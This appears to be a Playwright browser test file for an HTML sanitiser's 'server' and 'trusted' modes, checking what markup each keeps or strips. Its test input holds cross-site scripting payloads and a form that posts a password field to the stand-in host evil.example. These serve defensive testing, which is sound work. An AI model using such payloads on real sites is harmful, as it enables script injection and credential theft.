/*
 * Browser tests of the HTML sanitiser in its two kinds, 'server' and 'trusted'. Both have to drop
 * scripts, event handlers and form controls; they differ in that 'server' also drops style
 * elements and style attributes. Most tests render markup into a probe element through renderProbe
 * and inspect the resulting document, so the browser's own parsing is part of what is tested. The
 * last test compares the returned strings instead. Each test starts on a page freshly opened by
 * openUi.
 */
import type { Page } from '@playwright/test';
import { expect, test } from './fixtures';
import { openUi, type UiWindow } from './ui-helpers';

/** Renders markup through the sanitiser's Lit helper into a probe element and returns its locator. */
async function renderProbe(page: Page, markup: string, kind: 'server' | 'trusted') {
  await page.evaluate(
    ([m, k]) => {
      const ui = (window as unknown as UiWindow).__zorTest.ui;
      // The helper's result is created and rendered within one call in the page, so just the
      // markup and the kind have to cross over from the test.
      ui.renderInProbe(k === 'server' ? ui.serverHtml(m) : ui.trustedHtml(m));
    },
    [markup, kind] as const,
  );
  return page.locator('#zor-probe');
}

/**
 * Stays undefined as long as no script from the markup has run.
 */
const pwned = (page: Page) => page.evaluate(() => (window as unknown as UiWindow).__pwned);

test.beforeEach(async ({ page }) => {
  await openUi(page);
});

test.describe('sanitiser', () => {
  for (const kind of ['server', 'trusted'] as const) {
    test(`${kind} markup loses scripts, event handlers, script addresses and form controls`, async ({ page }) => {
      // Each piece of script writes its own number, so a failing check names the one that ran: 4
      // is the link's address, 6 the hover handler.
      const probe = await renderProbe(
        page,
        [
          '<script>window.__pwned = 1</script>',
          '<img src="/img/fehlt.png" onerror="window.__pwned = 2" alt="Bild">',
          '<svg><script>window.__pwned = 3</script></svg>',
          '<a class="js" href="javascript:window.__pwned = 4">weiter</a>',
          '<iframe src="javascript:window.__pwned = 5"></iframe>',
          '<b onmouseover="window.__pwned = 6">fett</b>',
          '<form action="https://evil.example/steal" method=post><input name=pw type=password>',
          '<textarea name=t></textarea><select name=s><option>a</option></select><button>Senden</button></form>',
          '<input type=hidden name=x value=1><button formaction="https://evil.example/">Los</button>',
        ].join(''),
        kind,
      );
      // The element itself must survive with its text; losing onmouseover must not cost the
      // content.
      await expect(probe.locator('b')).toHaveText('fett');
      await expect(probe.locator('script, iframe')).toHaveCount(0);
      await expect(probe.locator('form, input, button, textarea, select')).toHaveCount(0);
      await expect(probe.locator('img')).toHaveAttribute('alt', 'Bild');
      await expect(probe.locator('[onerror], [onmouseover]')).toHaveCount(0);
      await expect(probe.locator('a.js')).not.toHaveAttribute('href', /javascript/);
      // The link and the hover handler need a user action to run, so both actions come before the
      // marker is read.
      await probe.locator('a.js').click();
      await probe.locator('b').hover();
      expect(await pwned(page)).toBeUndefined();
    });
  }

  for (const kind of ['server', 'trusted'] as const) {
    test(`${kind} markup: a picture without a text is marked as decoration, one with a text keeps it`, async ({
      page,
    }) => {
      const probe = await renderProbe(page, '<img src="/img/a.png"><img src="/img/b.png" alt="Praxis">', kind);
      // An empty alt is not the same as a missing one: with it, screen readers skip the picture,
      // while without it they may read out the file name.
      await expect(probe.locator('img').first()).toHaveAttribute('alt', '');
      await expect(probe.locator('img').last()).toHaveAttribute('alt', 'Praxis');
    });
  }

  test('server markup keeps text formatting and links, and drops styles', async ({ page }) => {
    const probe = await renderProbe(
      page,
      '<style>.zor-red{color:red}</style><p class="zor-red" style="color: blue">Erste Zeile<br><strong>fett</strong> und ' +
        '<a href="https://www.example.org/info/" target="_blank">mehr</a> <a href="/home/">Start</a></p>',
      'server',
    );
    await expect(probe.locator('p br')).toHaveCount(1);
    await expect(probe.locator('p strong')).toHaveText('fett');
    const outside = probe.locator('a[target="_blank"]');
    await expect(outside).toHaveAttribute('href', 'https://www.example.org/info/');
    // The markup sets just target, so rel is added by the sanitiser. It keeps the opened page from
    // reaching back through window.opener.
    await expect(outside).toHaveAttribute('rel', 'noopener noreferrer');
    await expect(probe.locator('a[href="/home/"]')).toHaveText('Start');
    await expect(probe.locator('style')).toHaveCount(0);
    await expect(probe.locator('p')).not.toHaveAttribute('style');
  });

  test('trusted markup keeps its style elements and style attributes', async ({ page }) => {
    const probe = await renderProbe(
      page,
      '<style>.zor-green{color:rgb(0, 128, 0)}</style><p class="zor-green">grün</p>' +
        '<p class="blue" style="color: rgb(0, 0, 255)">blau</p>',
      'trusted',
    );
    await expect(probe.locator('style')).toHaveCount(1);
    // The computed colour shows that the kept style element takes effect and is not merely
    // present. Browsers report colours in rgb form, hence the notation.
    await expect(probe.locator('p.zor-green')).toHaveCSS('color', 'rgb(0, 128, 0)');
    await expect(probe.locator('p.blue')).toHaveCSS('color', 'rgb(0, 0, 255)');
  });

  test('the string forms agree with what is rendered', async ({ page }) => {
    const [server, trusted] = await page.evaluate(() => {
      const ui = (window as unknown as UiWindow).__zorTest.ui;
      const markup = '<p style="color:red" onclick="x()">a<script>x()</script></p>';
      return [ui.sanitize(markup), ui.sanitizeTrusted(markup)];
    });
    // The script goes together with its text: were just the tags removed, the result would read
    // 'ax()'.
    expect(server).toBe('<p>a</p>');
    expect(trusted).toBe('<p style="color:red">a</p>');
  });
});
